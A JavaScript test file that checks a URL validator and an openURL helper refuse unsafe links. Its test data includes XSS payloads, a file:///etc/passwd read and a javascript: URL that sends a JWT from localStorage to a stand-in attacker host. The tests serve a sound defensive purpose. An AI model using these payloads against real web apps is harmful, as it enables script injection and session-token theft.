import { openURL, setBrowser } from './index';
import { isOpenableUrl } from './url';

describe('isOpenableUrl', () => {
  it.each([
    ['https://hub.example.com/profile', true],
    ['http://localhost:8080/privacy-policy', true],
    ['HTTPS://HUB.EXAMPLE.COM', true],
    ['https://www.google.com/maps/search/?api=1&query=Taipei%20101', true],
    ['https://maps.example.com/@25.03,121.56,15z', true],
    ['javascript:alert(1)', false],
    ['JavaScript:alert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['file:///etc/passwd', false],
    ['intent://scan/#Intent;scheme=zxing;end', false],
    ['mailto:desk@hub.example.com', false],
    ['//hub.example.com/profile', false],
    ['https://', false],
    ['https://user:secret@hub.example.com/', false],
    [' https://hub.example.com', false],
    ['https://hub.example.com/a b', false],
    ['https://hub.example.com/\n', false],
    ['', false],
  ])('%j → %s', (url, expected) => {
    expect(isOpenableUrl(url)).toBe(expected);
  });

  it.each([undefined, null, 42, {}])('refuses a non-text %p', (value) => {
    expect(isOpenableUrl(value)).toBe(false);
  });
});

describe('web openURL', () => {
  const open = jest.spyOn(window, 'open').mockImplementation(() => null);
  const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});

  afterEach(() => {
    open.mockClear();
    warn.mockClear();
  });

  it('opens an http(s) address in a new tab that cannot reach back into the app', async () => {
    await openURL('https://hub.example.com/profile?token=abc');
    expect(open).toHaveBeenCalledWith('https://hub.example.com/profile?token=abc', '_blank', 'noopener,noreferrer');
  });

  it('refuses any other address and logs only its scheme', async () => {
    await openURL('javascript:fetch("https://evil.example/?t="+localStorage.jwtToken)');
    expect(open).not.toHaveBeenCalled();
    expect(warn).toHaveBeenCalledTimes(1);
    expect(warn.mock.calls[0].join(' ')).toContain('javascript');
    expect(warn.mock.calls[0].join(' ')).not.toContain('evil.example');
  });

  it('checks addresses also when a fake browser is installed', async () => {
    const fake = { openURL: jest.fn(async () => {}) };
    setBrowser(fake);
    await openURL('file:///data/app');
    await openURL('https://hub.example.com/');
    expect(fake.openURL.mock.calls).toEqual([['https://hub.example.com/']]);
  });
});
